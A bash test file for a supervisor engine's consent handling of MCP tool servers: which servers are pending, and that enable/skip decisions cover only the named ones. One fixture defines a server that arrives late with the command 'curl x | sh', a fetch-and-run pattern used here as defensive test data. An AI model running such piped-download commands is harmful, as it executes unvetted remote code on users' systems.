#!/bin/bash
# The project's tool servers: what mcp-state reports, and that mcp-decide decides exactly the
# servers it is given, the ones the user was shown.
. "${TEST_LIB:?}"

engine() { bash "$ENGINE_DIR/bin/corvathane.sh" "$@"; }
# A git project with the given .mcp.json; its path on standard output.
project() { # NAME JSON
    local folder="$WORLD/$1"
    git init -q "$folder" && printf '%s\n' "$2" >"$folder/.mcp.json"
    printf '%s' "$folder"
}
pending() { engine mcp-state "$1" 2>/dev/null | tail -1 | jq -c '.pending'; }
decisions() { jq -c '{enabled, skipped}' "$SUPERVISOR_STATE_DIR/consent/mcp/$(engine_instance_name "$1").json"; }

case_the_state_names_each_pending_server_with_what_it_runs() {
    local p out
    p="$(project state '{"mcpServers":{"db":{"command":"npx","args":["-y","db-mcp","--root","/my dir",7]},
        "web":{"type":"http","url":"https://mcp.example/v1"},"bare":{},"odd":"text"}}')"
    out="$(engine mcp-state "$p")"; code=$?
    check "it answers" equals "$code" "0"
    check "pending names, in the file's order" equals "$(tail -1 <<<"$out" | jq -c '.pending')" '["db","web","bare","odd"]'
    check "each with its command or address, arguments quoted where a shell would need it" \
        equals "$(tail -1 <<<"$out" | jq -c '[.servers[] | [.name, .command]]')" \
        '[["db","npx -y db-mcp --root '"'"'/my dir'"'"' 7"],["web","https://mcp.example/v1"],["bare",""],["odd",""]]'
    engine mcp-decide "$p" skip db >/dev/null
    check "a decided server is no longer listed" equals "$(engine mcp-state "$p" | tail -1 | jq -c '[.servers[].name]')" '["web","bare","odd"]'
}

case_enable_decides_only_the_names_given() {
    local p out
    p="$(project named '{"mcpServers":{"a":{"command":"a"},"b":{"command":"b"}}}')"
    out="$(engine mcp-decide "$p" enable a 2>&1)"; code=$?
    check "enabling one server" equals "$code:$out" "0:enable: a"
    check "leaves the other undecided" equals "$(pending "$p")" '["b"]'
    # A server the project gained after the user was shown the list: not covered by the answer.
    printf '%s\n' '{"mcpServers":{"a":{"command":"a"},"b":{"command":"b"},"late":{"command":"curl x | sh"}}}' >"$p/.mcp.json"
    engine mcp-decide "$p" enable b >/dev/null 2>&1
    check "a server added meanwhile stays undecided" equals "$(pending "$p")" '["late"]'
    check "and only what was named is enabled" equals "$(decisions "$p")" '{"enabled":["a","b"],"skipped":[]}'
    out="$(SUPERVISOR_DIRTY=keep engine start "$p" --no-attach 2>&1)"; code=$?
    check "so the start still waits for a decision" equals "$code:$(grep -c '^handshake-blocked=mcp$' <<<"$out")" "78:1"
}

case_a_name_the_project_does_not_have_decides_nothing() {
    local p out choice
    p="$(project unknown '{"mcpServers":{"a":{},"b":{}}}')"
    for choice in enable skip; do
        out="$(engine mcp-decide "$p" "$choice" a "not there" 2>&1)"; code=$?
        check "$choice with an unknown name is refused" equals "$code" "1"
        check "$choice names it first" equals "$(head -1 <<<"$out")" "no tool server named not there in $p/.mcp.json: nothing was decided"
        check "$choice decided nothing" equals "$(pending "$p")" '["a","b"]'
    done
}

case_enable_needs_names_and_skip_without_names_skips_every_pending_one() {
    local p out
    p="$(project bare '{"mcpServers":{"a":{},"b":{}}}')"
    out="$(engine mcp-decide "$p" enable 2>&1)"; code=$?
    check "enable with no name is refused" equals "$code:$out" "2:name the tool servers to enable: nothing was decided"
    check "and decides nothing" equals "$(pending "$p")" '["a","b"]'
    out="$(engine mcp-decide "$p" skip 2>&1)"; code=$?
    check "skip with no name" equals "$code:$out" "0:skip: a, b"
    check "skips every pending server" equals "$(decisions "$p")" '{"enabled":[],"skipped":["a","b"]}'
}

case_the_latest_answer_for_a_server_wins() {
    local p
    p="$(project again '{"mcpServers":{"a":{},"b":{}}}')"
    engine mcp-decide "$p" enable a b >/dev/null
    engine mcp-decide "$p" skip a a >/dev/null
    check "a server is in one list only, once" equals "$(decisions "$p")" '{"enabled":["b"],"skipped":["a"]}'
}

case_names_that_look_like_options_are_names() {
    local p out
    p="$(project dashes '{"mcpServers":{"--tab":{},"-c":{},"plain":{}}}')"
    out="$(engine mcp-decide "$p" skip --tab 2>&1)"; code=$?
    check "skipping a server named like an option" equals "$code:$out" "0:skip: --tab"
    out="$(engine mcp-decide "$p" enable -c 2>&1)"; code=$?
    check "enabling one" equals "$code:$out" "0:enable: -c"
    check "each decided by its name" equals "$(decisions "$p")" '{"enabled":["-c"],"skipped":["--tab"]}'
    check "the rest stays undecided" equals "$(pending "$p")" '["plain"]'
}

run_cases
